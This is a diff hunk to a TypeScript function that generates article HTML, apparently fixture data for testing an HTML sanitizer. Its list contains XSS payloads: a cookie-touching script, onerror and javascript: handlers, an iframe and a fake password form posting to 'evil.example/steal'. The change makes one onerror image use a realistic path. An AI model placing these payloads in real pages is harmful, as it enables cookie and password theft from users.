@@ -77,7 +77,7 @@ function articleBody(kind: number, title: string, n: number): string {
       '<script>document.cookie="stolen="+document.cookie</script>',
       '<style>body{display:none}</style>',
       '<p onclick="alert(1)" style="position:fixed;top:0">点击领取奖励</p>',
-      '<img src="x" onerror="alert(document.cookie)">',
+      `<img src="/images/news/${kind}-${n + 1}.svg" onerror="alert(document.cookie)" width="400" height="240">`,
       '<a href="javascript:alert(1)">查看详情</a>',
       '<iframe src="https://evil.example/"></iframe>',
       '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
